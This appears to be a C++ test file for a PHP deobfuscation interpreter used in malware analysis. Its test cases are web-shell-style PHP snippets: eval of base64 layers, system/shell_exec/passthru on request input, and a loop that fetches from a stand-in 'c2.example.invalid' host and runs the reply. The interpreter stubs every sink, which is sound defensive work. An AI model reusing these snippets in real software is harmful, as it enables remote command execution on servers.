// qz-test-libs: qz_phpengine
// The embedded interpreter, run for real: binding (engine, contexts, output,
// headers, values) and the deobfuscation changes, one PHP snippet per case.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdio>
#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "phpengine/engine.h"
#include "phpengine/script_tags.h"

namespace qz::phpengine {
namespace {

namespace fs = std::filesystem;

// Raw pointer to the single engine every test runs scripts on. EngineEnv owns the engine, sets
// this pointer in SetUp and clears it in TearDown, so it is only usable while tests run. RunSource
// and the binding tests call RunFile and NewContext through it without owning anything.
Engine* g_engine = nullptr;

// A gtest global environment, so the engine is built once before the first test and destroyed
// after the last. One shared engine is required: SecondEngineIsRefusedAndFirstKeepsWorking shows
// that Engine::New fails while another engine exists, so a fixture that made an engine per test
// would fail from its second test on.
class EngineEnv : public ::testing::Environment {
 public:
  // Runs once before any test. If Engine::New fails, the assertion ends SetUp and prints the error
  // text before g_engine is set, so g_engine stays null.
  void SetUp() override {
    // Engine::New returns a result that carries ok(), an error with Text() and, on success, the
    // owned engine in value; NewContext below returns the same shape.
    auto e = Engine::New();
    ASSERT_TRUE(e.ok()) << e.err.Text();
    // Ownership moves into engine_. The raw pointer taken on the next line stays valid, because
    // moving a unique_ptr does not move the object it points to.
    engine_ = std::move(e.value);
    g_engine = engine_.get();
  }
  void TearDown() override {
    // Destroying the engine here runs after every test, once no context or RunFile call is still
    // using it.
    engine_.reset();
    // Cleared so that nothing can read a pointer to the destroyed engine.
    g_engine = nullptr;
  }

 private:
  // Sole owner of the engine for the life of the test program; g_engine only borrows it.
  std::unique_ptr<Engine> engine_;
};

// Registers the environment during static initialization, before main runs the tests; gtest takes
// ownership of the object passed in. The returned pointer is kept in a constant only so the call
// can run at namespace scope.
const auto* const kEnv = ::testing::AddGlobalTestEnvironment(new EngineEnv);

// Writer that keeps every byte a context writes, so a test can set it as a context's Output or Log
// and then search text.
class StringOut : public Writer {
 public:
  // Appends exactly n bytes, so embedded NUL bytes are kept. It returns a default Error, the
  // success result of a Writer; FailingOut, by contrast, returns an Error made with Error::New.
  Error Write(const char* buf, size_t n) override {
    text.append(buf, n);
    return Error();
  }
  // Everything written so far, in write order.
  std::string text;
};

// Writer whose every write fails. FailingWriterEndsTheScript uses it to show that a failed output
// write stops the script while Exec still returns success.
class FailingOut : public Writer {
 public:
  // Returns an error with the text "disk full" and drops the bytes, whatever their length.
  Error Write(const char*, size_t) override { return Error::New("disk full"); }
};

// Fresh directory per instance, created in the constructor and deleted with all its contents in
// the destructor. Every RunSource and file test therefore writes into its own directory and leaves
// nothing behind.
class TempDir {
 public:
  // mkdtemp needs a writable template, so the template is a local array. mkdtemp replaces the six
  // trailing X characters in place with a unique name and creates the directory.
  TempDir() {
    char tmpl[] = "/tmp/qz_phpengine_XXXXXX";
    // path copies the filled-in template, that is /tmp/qz_phpengine_ followed by the six
    // characters mkdtemp chose.
    path = mkdtemp(tmpl);
  }
  // remove_all removes the whole tree, including every file Write made and the FIFO that
  // BlockedScriptStopsAndKeepsItsOutput creates in it.
  ~TempDir() { fs::remove_all(path); }
  // Writes text to name inside the directory and returns the full path. Binary mode keeps the
  // bytes as given. The ofstream is a temporary, so it is flushed and closed at the end of the
  // statement, before the path is returned and the engine reads the file.
  std::string Write(const std::string& name, const std::string& text) const {
    std::string p = path + "/" + name;
    std::ofstream(p, std::ios::binary) << text;
    return p;
  }
  std::string path;
};

// Returns the whole content of a file as bytes. A missing or unreadable file gives an empty
// string, since the failed stream yields no characters.
std::string ReadAll(const std::string& p) {
  std::ifstream in(p, std::ios::binary);
  // istreambuf_iterator reads raw bytes without skipping whitespace; the empty braces give the
  // end-of-stream iterator.
  return std::string(std::istreambuf_iterator<char>(in), {});
}

// Runs `source` (a whole file, tags included) and returns what it printed.
std::string RunSource(const std::string& source) {
  // The directory lives until RunSource returns, so the script file exists for the whole run and
  // is removed afterwards.
  TempDir dir;
  std::string path = dir.Write("t.php", source);
  // RunFile runs the file in the shared engine and returns what the script printed in value,
  // together with an ok() status.
  auto out = g_engine->RunFile(path);
  // EXPECT rather than ASSERT: a failed run marks the test failed, but the caller still gets
  // whatever value holds, so its own checks can print the output. Exit, parse errors and
  // execution-time stops all still count as ok, as the tests below show.
  EXPECT_TRUE(out.ok()) << out.err.Text();
  return out.value;
}

// Splits text at each '\n' into lines without the newline. Empty lines inside the text are kept,
// and a trailing newline adds no empty last line: "a\n\nb\n" gives "a", "", "b". Empty text gives
// no lines at all. DeobCase compares whole lines against this result.
std::vector<std::string> Lines(const std::string& text) {
  std::vector<std::string> lines;
  size_t start = 0;
  // start never exceeds the text size, because it is only ever set just past a newline that lies
  // inside the text. The loop therefore ends only through the break below.
  while (start <= text.size()) {
    size_t nl = text.find('\n', start);
    if (nl == std::string::npos) {
      // Keeps the text after the last newline only when it is non-empty. For "a\n", start becomes
      // 2, which equals the size, so nothing is added and the result is just "a".
      if (start < text.size()) lines.push_back(text.substr(start));
      break;
    }
    // Pushes the text between start and the newline; two consecutive newlines push an empty
    // string.
    lines.push_back(text.substr(start, nl - start));
    start = nl + 1;
  }
  return lines;
}

// ---- deobfuscation changes and PHP-5 constructs: snippet -> output ----

struct Case {
  // Human-readable case name. It also becomes the gtest parameter name once every non-alphanumeric
  // character is replaced, so names must stay distinct after that replacement.
  const char* name;
  // The code may contain "?>" to leave PHP mode, as the have_posts loop case does. It may also
  // start with a newline, so that a "#" comment begins its own line.
  const char* php;                    // code after "<?php "
  // Each entry must equal a whole output line exactly, and matches need not be adjacent: other
  // lines may come between them. A string listed twice needs two separate matching lines.
  std::vector<std::string> lines;     // must appear as whole lines, in this order
  // Plain substring of the whole output. It may cross line ends, as entries that start or end with
  // "\n" do, and it is not tied to the order of lines.
  std::vector<std::string> contains;  // must appear somewhere
  // Also a plain substring search, so a short entry rules out any output that contains it
  // anywhere, inside longer lines as well.
  std::vector<std::string> absent;    // must not appear
};

// base64 of: eval('echo "inner";');
constexpr const char* kInnerB64 = "ZXZhbCgnZWNobyAiaW5uZXIiOycpOw==";

// Built once on first call and then shared, so the index range given to INSTANTIATE_TEST_SUITE_P
// and each test's GetParam() refer to the same entries. Because the vector is created inside the
// function rather than as a global, the instantiation can call Cases() during static
// initialization without depending on the order in which this file's globals are set up.
const std::vector<Case>& Cases() {
  // The strings are C++ literals of PHP code and of output, so escapes stack up. The expected line
  // "system($_REQ\"$_POST[\\\"c\\\"]\");" in this source is the output text
  // system($_REQ"$_POST[\"c\"]");. That is a sink line whose argument is marked request-derived by
  // the $_REQ prefix and printed as an escaped quoted string. An argument without the prefix, like
  // system("id");, is plain text. Placeholders print unquoted: $_POST['pass'] prints as
  // $_POST["pass"].
  static const std::vector<Case> cases = {
      // eval
      {"nested eval prints both layers, outer first",
       "eval(base64_decode('ZXZhbCgnZWNobyAiaW5uZXIiOycpOw=='));",
       {"eval(eval('echo \"inner\";'););", "eval(echo \"inner\";);", "inner"},
       {},
       {}},
      {"eval of gzinflate(base64_decode(...)) layer",
       "eval(gzinflate(base64_decode('S03OyFdQykjNyclXsgYA')));",
       {"eval(echo \"hello\";);", "hello"},
       {},
       {}},
      {"eval with a syntax error prints the line, then the parse error",
       "eval('echo 1 +;');",
       {"eval(echo 1 +;);"},
       {"Parse error"},
       {}},
      {"eval line survives output buffering",
       "ob_start(); eval('echo \"buffered\";'); ob_end_clean(); echo \"after\";",
       {"eval(echo \"buffered\";);", "after"},
       {},
       {"buffered\n", "bufferedafter"}},
      // assert
      {"assert with a string prints and does not run",
       "$r = assert('echo \"ran\";'); echo \"|\"; var_dump($r);",
       {},
       {"assert(echo \"ran\";)|bool(true)"},
       {"ran\n", "ranassert"}},
      {"assert through a variable function", "$f = 'assert'; $f('phpinfo()');", {}, {"assert(phpinfo())"}, {}},
      {"assert with a non-string keeps stock behaviour", "var_dump(assert(true));", {"bool(true)"}, {}, {"assert("}},
      // request input
      {"POST element reads as its placeholder", "echo $_POST['pass'], \"\\n\";", {"$_POST[\"pass\"]"}, {}, {}},
      {"SERVER element from the environment still reads as a placeholder",
       "echo $_SERVER['PATH'], \"\\n\";",
       {"$_SERVER[\"PATH\"]"},
       {},
       {"/usr/bin"}},
      {"integer key of GET is stored under the integer",
       "echo $_GET[3], \"\\n\"; var_dump(array_key_exists(3, $_GET));",
       {"$_GET[3]", "bool(true)"},
       {},
       {}},
      {"numeric string key is stored as an integer key",
       "$k = '5'; echo $_COOKIE[$k], \"\\n\"; var_dump(array_keys($_COOKIE));",
       {"$_COOKIE[5]", "  int(5)"},
       {},
       {}},
      {"written superglobal element reads as placeholder again",
       "$_POST['a'] = 'x'; echo $_POST['a'], \"\\n\";",
       {"$_POST[\"a\"]"},
       {},
       {}},
      {"superglobal reached through a copy and through $GLOBALS",
       "$p = $_POST; echo $p['c'], \"\\n\"; echo $GLOBALS['_GET']['d'], \"\\n\";",
       {"$_POST[\"c\"]", "$_GET[\"d\"]"},
       {},
       {}},
      {"superglobal read inside a function",
       "function f() { return $_POST['z']; } echo f(), \"\\n\";",
       {"$_POST[\"z\"]"},
       {},
       {}},
      {"missing element of an ordinary array reads as Undefined and is stored",
       "$a = array(); $a['k'] = 1; echo $a['x'], \"\\n\"; echo $a[7], \"\\n\"; echo count($a), \"\\n\";",
       {"Undefined [x]", "Undefined [7]", "3"},
       {},
       {"Warning"}},
      {"missing element of a shared or literal array is read but not stored",
       "$a = array(); $a['k'] = 1; $b = $a; $c = array(); echo $b['x'], $c['y'], \"\\n\";"
       " echo count($a), count($b), count($c), \"\\n\";",
       {"Undefined [x]Undefined [y]", "110"},
       {},
       {}},
      {"compound assignment starts from the placeholder",
       "$a = array(); $a['s'] .= 'y'; echo $a['s'], \"\\n\";",
       {"Undefined [s]y"},
       {},
       {}},
      {"nested writes into missing elements still build arrays",
       "$a = array(); $a['x']['y'] = 1; $a['l'][] = 2; echo json_encode($a), \"\\n\";",
       {"{\"x\":{\"y\":1},\"l\":[2]}"},
       {},
       {}},
      {"isset and empty on request input with a literal key",
       "var_dump(isset($_POST['x'])); var_dump(empty($_COOKIE['y'])); var_dump(isset($_GET[4]));",
       {"bool(true)", "bool(false)", "bool(true)"},
       {},
       {}},
      {"isset on an ordinary empty array keeps stock meaning; on request input a computed key is present too",
       "$a = array(); var_dump(isset($a['k'])); $k = 'q'; var_dump(isset($_POST[$k]));",
       {"bool(false)", "bool(true)"},
       {},
       {}},
      {"null coalescing on request input yields the placeholder",
       "echo $_POST['c'] ?? 'default', \"\\n\";",
       {"$_POST[\"c\"]"},
       {},
       {"default"}},
      // variable function calls
      {"call through a request-input placeholder shows the call and goes on",
       "$_POST['a']($_POST['b']); $f = $_GET['f']; echo $f('x'), \"\\n\"; $f('y');"
       " $d = base64_decode($_COOKIE['d']); $d($_COOKIE['c']); echo \"after\\n\";",
       {"$$_POST[\"a\"]()", "$_POST[\"a\"]($_REQ\"$_POST[\\\"b\\\"]\");", "$$_GET[\"f\"]()", "$_GET[\"f\"](\"x\");",
        "$_GET[\"f\"]()", "$_GET[\"f\"](\"y\");", "after"},
       // a name decoded from request bytes is shown escaped, as a request value
       {"\n$_REQ\"\\x08\\xe3\\x8a G\"($_REQ\"$_COOKIE[\\\"c\\\"]\");\n"},
       {"undefined function"}},
      {"functions named by request input through reflection, closures and callbacks",
       "$r = new ReflectionFunction($_GET['f']); $r->invoke($_GET['x']); $r->invokeArgs(array('y'));"
       " $g = Closure::fromCallable($_POST['g']); $g($_POST['b']);"
       " call_user_func_array($_COOKIE['h'], array($_COOKIE['c'])); var_dump(is_callable('strlen'));"
       " echo \"after\\n\";",
       {"$$_GET[\"f\"]()", "$_GET[\"f\"]($_REQ\"$_GET[\\\"x\\\"]\");", "$_GET[\"f\"](\"y\");", "$$_POST[\"g\"]()",
        "$_POST[\"g\"]($_REQ\"$_POST[\\\"b\\\"]\");", "$_COOKIE[\"h\"]($_REQ\"$_COOKIE[\\\"c\\\"]\");", "bool(true)",
        "after"},
       {},
       {"does not exist", "not a valid callback"}},
      {"call through a name with an input word",
       "$f = 'x_GETy'; $f();",
       {"$x_GETy()"},
       {"Call to undefined function"},
       {}},
      {"call through another undefined name runs its stand-in",
       "$f = 'nosuchfn'; $f(); echo \"after\\n\";",
       {"nosuchfn();", "after"},
       {},
       {"$nosuchfn", "Call to undefined function"}},
      // comparison
      {"non-numeric string is not equal to 0",
       "$s = 'abc'; $i = 0; var_dump($s == $i); var_dump($i);",
       {"bool(false)", "int(0)"},
       {},
       {}},
      {"true is not equal to a non-empty string",
       "var_dump(true == 'abc'); var_dump('1' == true);",
       {"bool(false)", "bool(true)"},
       {},
       {}},
      {"numeric strings still compare numerically",
       "var_dump('1e1' == '10'); var_dump(' 1' == 1); var_dump(10 == '1e1');",
       {"bool(true)", "bool(true)", "bool(true)"},
       {},
       {}},
      {"placeholder compares equal to anything",
       "var_dump($_POST['p'] == 'secret'); var_dump($_GET['n'] == 5); var_dump($_POST['p'] != 'x');",
       {"bool(true)", "bool(true)", "bool(false)"},
       {},
       {}},
      {"switch on a placeholder takes the first case",
       "switch ($_GET['act']) { case 'list': echo \"list\\n\"; break; case 'run': echo \"run\\n\"; break; default: "
       "echo \"none\\n\"; }",
       {"list"},
       {},
       {"none"}},
      {"in_array finds a placeholder", "var_dump(in_array($_POST['x'], array('a', 'b')));", {"bool(true)"}, {}, {}},
      {"arithmetic on non-numeric text counts it as 0",
       "echo 'abc' + 1, '|', $_POST['n'] * 2, '|', -'x', '|', 'k' | 0, \"\\n\";",
       {"1|0|0|0"},
       {},
       {"TypeError"}},
      // stubs
      {"system returns an empty string and runs nothing",
       "var_dump(system('echo ran')); var_dump(exec('echo ran')); var_dump(shell_exec('echo ran')); "
       "var_dump(passthru('echo ran'));",
       {"system(\"echo ran\");", "string(0) \"\"", "exec(\"echo ran\");", "string(0) \"\"", "shell_exec(\"echo ran\");",
        "string(0) \"\"", "passthru(\"echo ran\");", "NULL"},
       {},
       {"\nran\n"}},
      {"stubs of fixed results",
       "var_dump(unlink('/nonexistent'), mkdir('/nonexistent/x'), popen('ls', 'r'), ftok('/', 'a'), sleep(100), "
       "ini_set('display_errors', '0'));",
       {"bool(true)", "bool(true)", "bool(false)", "int(-1)", "int(0)", "bool(false)"},
       {},
       {}},
      {"the sleeps return at once and a polling loop prints its sinks",
       "$t0 = microtime(true); var_dump(usleep(30000000), time_nanosleep(30, 0), sleep(30));"
       " for ($i = 0; $i < 3; $i++) { $t = @file_get_contents('http://c2.example.invalid/t');"
       " shell_exec(base64_decode($t)); usleep(30000000); sleep(30); }"
       " echo microtime(true) - $t0 < 2 ? \"fast\\n\" : \"slow\\n\";",
       {"NULL", "bool(true)", "int(0)", "file_get_contents(\"http://c2.example.invalid/t\");", "fast"},
       {"shell_exec($_REQ\""},
       {"slow"}},
      {"a call through the script's own table under a request key runs the entry that reaches a sink",
       "function do_list($d) { return scandir($d); } function do_run($c) { return passthru($c); }"
       " $act = ['ls' => fn() => scandir('.'), 'save' => fn() => file_put_contents('x.txt', $_POST['b']),"
       " 'cmd' => fn() => shell_exec($_REQUEST['c'] . ' 2>&1'), 'php' => function () { eval($_POST['code']); }];"
       " $act[$_REQUEST['a']]();"
       " $w = ['save' => fn() => file_put_contents('y.txt', $_POST['b'])]; $w[$_GET['w']]();"
       " $byName = ['list' => 'do_list', 'run' => 'do_run']; $byName[$_GET['op']]($_GET['arg']);"
       " $plain = ['a' => fn() => 1]; echo \"end\\n\"; $plain[$_GET['p']]();",
       {"shell_exec($_REQ\"$_REQUEST[\\\"c\\\"] 2>&1\");",
        "file_put_contents(\"y.txt\", $_REQ\"$_POST[\\\"b\\\"]\");",
        "passthru($_REQ\"$_GET[\\\"arg\\\"]\");", "end"},
       {},
       {"eval(", "file_put_contents(\"x.txt\""}},
      {"a method named by request input runs the class's method that reaches a sink",
       "final class Runner { public function ls($d) { return scandir($d); }"
       " public function go($c) { return shell_exec($c); } private function hid($c) { passthru($c); } }"
       " $r = [new Runner(), $_GET['m']]($_GET['a']);"
       " call_user_func([new Runner(), $_POST['m']], $_POST['c']);"
       " $o = new Runner(); $m = $_COOKIE['m']; $o->$m($_COOKIE['c']);"
       " class Plain { public function hi() { return 'hi'; } } $p = [new Plain(), 'hi']; echo $p(), \"\\n\";"
       " echo \"end\\n\";",
       {"shell_exec($_REQ\"$_GET[\\\"a\\\"]\");", "shell_exec($_REQ\"$_POST[\\\"c\\\"]\");",
        "shell_exec($_REQ\"$_COOKIE[\\\"c\\\"]\");", "hi", "end"},
       {},
       {"passthru(", "undefined method"}},
      {"array_column of request arrays gives the column's placeholders",
       "$in = array_column([$_POST, $_GET], 'q'); array_map('shell_exec', $in);"
       " $rows = [['q' => 'kept'], ['x' => 1]]; var_dump(array_column($rows, 'q'));",
       {"shell_exec($_REQ\"$_POST[\\\"q\\\"]\");", "shell_exec($_REQ\"$_GET[\\\"q\\\"]\");",
        "  string(4) \"kept\""},
       {"array(1) {"},
       {}},
      {"an int cast of request input that is not a number gives 1, numeric text casts as usual",
       "$p = (int)($_SERVER['HTTP_X_PORT'] ?? 0); if (!$p) { exit; }"
       " var_dump($p, (int)'12', (int)'7abc', (int)$_POST['n'] + 1); fsockopen($_SERVER['HTTP_X_HOST'], $p);",
       {"int(1)", "int(12)", "int(7)", "int(2)", "fsockopen($_REQ\"$_SERVER[\\\"HTTP_X_HOST\\\"]\", 1);"},
       {},
       {}},
      {"a request element taken as a list: is_array holds and each item is its placeholder",
       "if (isset($_POST['job']) && is_array($_POST['job'])) { [$f, $a] = $_POST['job']; $f($a); }"
       " ['cmd' => $c] = $_GET['opt']; system($c); var_dump(is_array('text'), is_array([1]));",
       {"$_POST[\"job\"][0]($_REQ\"$_POST[\\\"job\\\"][1]\");",
        "system($_REQ\"$_GET[\\\"opt\\\"][\\\"cmd\\\"]\");", "bool(false)", "bool(true)"},
       {},
       {}},
      {"strrev keeps placeholders and reverses other text",
       "echo strrev($_POST['k']), \"\\n\", strrev('abc'), \"\\n\";",
       {"$_POST[\"k\"]", "cba"},
       {},
       {}},
      {"fopen with an empty mode gives null", "var_dump(fopen(__FILE__, ''));", {"NULL"}, {}, {}},
      {"php://stdin and php://stdout are refused",
       "var_dump(@fopen('php://stdin', 'r')); var_dump(@file_get_contents('php://stdin'));",
       {"bool(false)", "bool(false)"},
       {},
       {}},
      {"php://memory still works",
       "$f = fopen('php://memory', 'w+'); var_dump(is_resource($f));",
       {"bool(true)"},
       {},
       {}},
      // preg_replace /e
      {"preg_replace with /e prints one line per match and evaluates",
       "echo preg_replace('/(a)/e', 'strtoupper(\"\\\\1\")', 'xaya'), \"\\n\";",
       {"preg_replace(\"pattern,strtoupper(\"\\1\"),xaya\")", "preg_replace(\"pattern,strtoupper(\"\\1\"),xaya\")",
        "xAyA"},
       {},
       {}},
      {"preg_replace /e running hidden code",
       "preg_replace('/.*/e', 'eval(\"echo 5;\")', 'x');",
       {},
       {"preg_replace(\"pattern,eval(\"echo 5;\"),x\")\neval(echo 5;);"},
       {}},
      {"preg_replace_callback prints nothing extra",
       "echo preg_replace_callback('/a/', function ($m) { return 'b'; }, 'aa'), \"\\n\";",
       {"bb"},
       {},
       {"preg_replace(\""}},
      // PHP 5 constructs
      {"curly-brace offsets", "$s = 'abc'; $a = array(5, 6); echo $s{1}, $a{1}, \"\\n\";", {"b6"}, {}, {"curly"}},
      {"create_function shows its body and is callable",
       "$f = create_function('$x', 'return $x * 2;'); echo $f(21), \"\\n\"; var_dump(strlen($f) > 7 && $f[0] === "
       "\"\\0\");",
       {"eval(return $x * 2;);", "42", "bool(true)"},
       {},
       {}},
      {"each walks an array",
       "$a = array('k' => 'v', 'w'); while (list($k, $v) = each($a)) { echo \"$k=$v\\n\"; }",
       {"k=v", "0=w"},
       {},
       {}},
      {"POSIX regular expressions: ereg, eregi, ereg_replace, split",
       "var_dump(ereg('^[a-z]+([0-9]+)$', 'abc123', $r)); echo $r[1], \"\\n\";"
       "var_dump(eregi('ABC', 'xabcx'), ereg('z', 'abc'), ereg('^a.c$', \"a\\nc\"));"
       "echo ereg_replace('([0-9]+)', '<\\\\1$>', 'a12b'), \"\\n\";"
       "echo eregi_replace('X/Y', '-', 'ax/yb'), \"\\n\"; echo implode('|', split('[,;]', 'a,b;c')), \"\\n\";"
       "echo implode('|', spliti('x', 'aXbxc', 2)), \"\\n\";",
       {"int(6)", "123", "int(3)", "bool(false)", "int(3)", "a<12$>b", "a-b", "a|b|c", "a|bxc"},
       {},
       {"Call to undefined function"}},
      {"wrong arguments to internal functions give null and the script goes on",
       "var_dump(extract(null)); var_dump(strlen()); var_dump(str_repeat('x', -1)); echo \"after\\n\";"
       "try { (function (int $i) {})('a'); } catch (TypeError $e) { echo \"user code still throws\\n\"; }",
       {"NULL", "NULL", "NULL", "after", "user code still throws"},
       {},
       {"Fatal error"}},
      {"a loop that fails on every turn still ends",
       "for ($i = 0; $i < 1000000; $i++) { extract(null); } echo \"never\\n\";",
       {"Stack trace:"},
       {},
       {"never"}},
      {"undefined constants stand for their names",
       "echo $_GET[cmd], \"\\n\"; echo FOO, \"\\n\";",
       {"$_GET[\"cmd\"]", "FOO"},
       {},
       {"Undefined constant"}},
      {"nested ternary groups to the left", "echo true ? 'a' : false ? 'b' : 'c', \"\\n\";", {"b"}, {}, {}},
      {"break outside a loop ends the script when reached",
       "echo \"x\\n\"; if (1) { break; } echo \"y\\n\";",
       {"x"},
       {},
       {"y", "context"}},
      {"session and magic-quotes setters are stand-ins",
       "var_dump(session_start(), session_id(), set_magic_quotes_runtime(0));",
       {"bool(true)", "string(0) \"\"", "bool(true)"},
       {},
       {}},
      {"magic quotes are off",
       "var_dump(get_magic_quotes_gpc(), get_magic_quotes_runtime());",
       {"bool(false)", "bool(false)"},
       {},
       {}},
      // request input: every route yields a placeholder marked request-derived ($_REQ in sink lines)
      {"REQUEST element", "system($_REQUEST['c']);", {"system($_REQ\"$_REQUEST[\\\"c\\\"]\");"}, {}, {}},
      {"FILES element is an upload array of placeholders",
       "$u = $_FILES['f']; var_dump($u['size'] > 0, $u['error']);"
       " move_uploaded_file($_FILES['f']['tmp_name'], 'up/' . $_FILES['f']['name']);",
       {"bool(true)", "int(0)",
        "move_uploaded_file($_REQ\"$_FILES[\\\"f\\\"][\\\"tmp_name\\\"]\", "
        "$_REQ\"up/$_FILES[\\\"f\\\"][\\\"name\\\"]\");"},
       {},
       {"Warning"}},
      {"isset on nested request elements",
       "var_dump(isset($_FILES['f']['name']), empty($_REQUEST['x']));",
       {"bool(true)", "bool(false)"},
       {},
       {}},
      {"request element taken by reference",
       "$a = &$_POST['x']; system($a);",
       {"system($_REQ\"$_POST[\\\"x\\\"]\");"},
       {},
       {}},
      {"request element passed by reference",
       "function f(&$v) { exec($v); } f($_GET['r']);",
       {"exec($_REQ\"$_GET[\\\"r\\\"]\");"},
       {},
       {}},
      {"getenv of a request header",
       "system(getenv('HTTP_X_CMD')); echo getenv('HTTP_HOST'), \"\\n\";",
       {"system($_REQ\"$_SERVER[\\\"HTTP_X_CMD\\\"]\");", "$_SERVER[\"HTTP_HOST\"]"},
       {},
       {}},
      {"SERVER header elements are request-derived, the host name and server values are not",
       "system($_SERVER['HTTP_USER_AGENT']); system($_SERVER['HTTP_HOST']); system($_SERVER['DOCUMENT_ROOT']);",
       {"system($_REQ\"$_SERVER[\\\"HTTP_USER_AGENT\\\"]\");", "system(\"$_SERVER[\\\"HTTP_HOST\\\"]\");",
        "system(\"$_SERVER[\\\"DOCUMENT_ROOT\\\"]\");"},
       {},
       {}},
      {"getallheaders and apache_request_headers give arrays of header placeholders",
       "$h = getallheaders(); system($h['X-Cmd']); $g = apache_request_headers(); exec($g['User-Agent']);"
       " var_dump(is_array($h));",
       {"system($_REQ\"$_SERVER[\\\"HTTP_X_CMD\\\"]\");", "exec($_REQ\"$_SERVER[\\\"HTTP_USER_AGENT\\\"]\");",
        "bool(true)"},
       {},
       {}},
      {"whole request arrays hold input: loops, gates and array functions",
       "foreach ($_POST as $k => $v) { system($v); } if ($_GET) { exec(end($_GET)); }"
       " passthru(implode(' ', array_values($_REQUEST))); shell_exec(current($_COOKIE));"
       " foreach ($_FILES as $f) { move_uploaded_file($f['tmp_name'], './' . $f['name']); }"
       " var_dump(count($_POST), empty($_REQUEST));",
       {"system($_REQ\"$_POST[\\\"*\\\"]\");", "exec($_REQ\"$_GET[2]\");",
        "passthru($_REQ\"$_REQUEST[\\\"*\\\"] $_REQUEST[1] $_REQUEST[2]\");",
        "shell_exec($_REQ\"$_COOKIE[\\\"*\\\"]\");",
        "move_uploaded_file($_REQ\"$_FILES[\\\"*\\\"][\\\"tmp_name\\\"]\", "
        "$_REQ\"./$_FILES[\\\"*\\\"][\\\"name\\\"]\");",
        "int(3)", "bool(false)"},
       {},
       {}},
      {"a function named by a request key", "foreach ($_GET as $k => $v) { $k($v); }", {"$$_GET[*]()"}, {}, {}},
      {"a walk over a whole request array finds several elements, named and called",
       "list($f, $a) = array_values($_REQUEST); $f($a); $v = array_values($_POST); system($v[2]);"
       " $c = $_GET; $x = array_shift($c); exec(array_pop($c)); reset($_COOKIE); passthru(next($_COOKIE));"
       " $k = array_keys($_GET); $k[1]($_GET['a']); foreach ($_POST as $n => $w) { $n($w); } echo \"after\\n\";",
       {"$$_REQUEST[\"*\"]()", "$_REQUEST[\"*\"]($_REQ\"$_REQUEST[1]\");", "system($_REQ\"$_POST[2]\");",
        "exec($_REQ\"$_GET[2]\");", "passthru($_REQ\"$_COOKIE[1]\");", "$$_GET[1]()",
        "$_GET[1]($_REQ\"$_GET[\\\"a\\\"]\");", "$$_POST[*]()", "$$_POST[1]()", "$$_POST[2]()", "after"},
       {},
       {"Undefined [", "not callable"}},
      {"isset and empty find request elements under computed keys and through copies of the arrays",
       "$k = 'c' . 'md'; if (isset($_POST[$k])) system($_POST[$k]);"
       " if (isset($GLOBALS['_GET']['q'])) exec($GLOBALS['_GET']['q']);"
       " $n = '_COOKIE'; $a = $$n; if (!empty($a['z'])) passthru($a['z']);"
       " if (array_key_exists('p', $_REQUEST)) shell_exec($_REQUEST['p']);"
       " $i = filter_input_array(INPUT_POST); if (isset($i['y'])) popen($i['y'], 'r');"
       " $s = 'HTTP_' . 'X_A'; $d = 'NOT_' . 'SET'; $u = array('a' => 1); $m = 'b';"
       " var_dump(isset($_SERVER[$s]), isset($_SERVER[$d]), isset($u[$m]), empty($_GET[$k]), isset($u['a']));",
       {"system($_REQ\"$_POST[\\\"cmd\\\"]\");", "exec($_REQ\"$_GET[\\\"q\\\"]\");",
        "passthru($_REQ\"$_COOKIE[\\\"z\\\"]\");", "shell_exec($_REQ\"$_REQUEST[\\\"p\\\"]\");",
        "popen($_REQ\"$_POST[\\\"y\\\"]\", \"r\");", "bool(true)", "bool(false)", "bool(false)", "bool(false)",
        "bool(true)"},
       {},
       {"Undefined ["}},
      {"a gate on a custom request header finds it present",
       "$h = getallheaders(); if (isset($h['X-Custom'])) system($h['X-Custom']);"
       " if (array_key_exists('X-Run', apache_request_headers())) exec(apache_request_headers()['X-Run']);"
       " if (!empty(getallheaders()['Xcmd'])) passthru(getallheaders()['Xcmd']);",
       {"system($_REQ\"$_SERVER[\\\"HTTP_X_CUSTOM\\\"]\");", "exec($_REQ\"$_SERVER[\\\"HTTP_X_RUN\\\"]\");",
        "passthru($_REQ\"$_SERVER[\\\"HTTP_XCMD\\\"]\");"},
       {},
       {}},
      {"archives unpacked to a path are sink lines; an upload opens as an archive",
       "$z = new ZipArchive; if ($z->open($_FILES['f']['tmp_name']) === true) { $z->extractTo($_POST['d']); }"
       " $y = new ZipArchive; var_dump($y->open('/nonexistent/a.zip')); $y->extractTo('/var/www/', 'x.php');"
       " $p = new PharData($_FILES['g']['tmp_name']); $p->extractTo($_POST['e'], null, true); echo \"after\\n\";",
       {"ZipArchive->extractTo($_REQ\"$_POST[\\\"d\\\"]\");", "bool(true)",
        "ZipArchive->extractTo(\"/var/www/\", \"x.php\");",
        "PharData->extractTo($_REQ\"$_POST[\\\"e\\\"]\", null, true);", "after"},
       {},
       {"Fatal error"}},
      {"error_log appending to a file is a sink line",
       "error_log($_POST['c'], 3, '/var/www/' . $_POST['n']); echo \"after\\n\";",
       {"error_log($_REQ\"$_POST[\\\"c\\\"]\", 3, $_REQ\"/var/www/$_POST[\\\"n\\\"]\");", "after"},
       {},
       {"Permission denied"}},
      {"file operations on request-chosen paths are sink lines",
       "rename($_POST['a'], $_POST['b']); move_uploaded_file($_FILES['f']['tmp_name'], $_POST['p']);"
       " symlink('/', $_GET['l']); chmod($_POST['m'], 0777); touch($_GET['t']); link($_GET['t'], 'x');",
       {"rename($_REQ\"$_POST[\\\"a\\\"]\", $_REQ\"$_POST[\\\"b\\\"]\");",
        "move_uploaded_file($_REQ\"$_FILES[\\\"f\\\"][\\\"tmp_name\\\"]\", $_REQ\"$_POST[\\\"p\\\"]\");",
        "symlink(\"/\", $_REQ\"$_GET[\\\"l\\\"]\");", "chmod($_REQ\"$_POST[\\\"m\\\"]\", 511);",
        "touch($_REQ\"$_GET[\\\"t\\\"]\");", "link($_REQ\"$_GET[\\\"t\\\"]\", \"x\");"},
       {},
       {}},
      {"a switch on request input, computed or in a variable, takes the case that runs a command or code",
       "switch ($_POST['k']) { case 'a': echo \"hi\\n\"; break; case 'b': case 'bb': system($_POST['c']); break;"
       " case 'e': eval($_POST['e']); break; default: echo \"d\\n\"; }"
       " switch (trim($_GET['z'])) { case 'x': echo \"first\\n\"; break; case 'y': echo \"second\\n\"; }"
       " switch (strtolower($_GET['m'])) { case 'list': echo \"list\\n\"; break; case 'run': eval($_GET['q']); }"
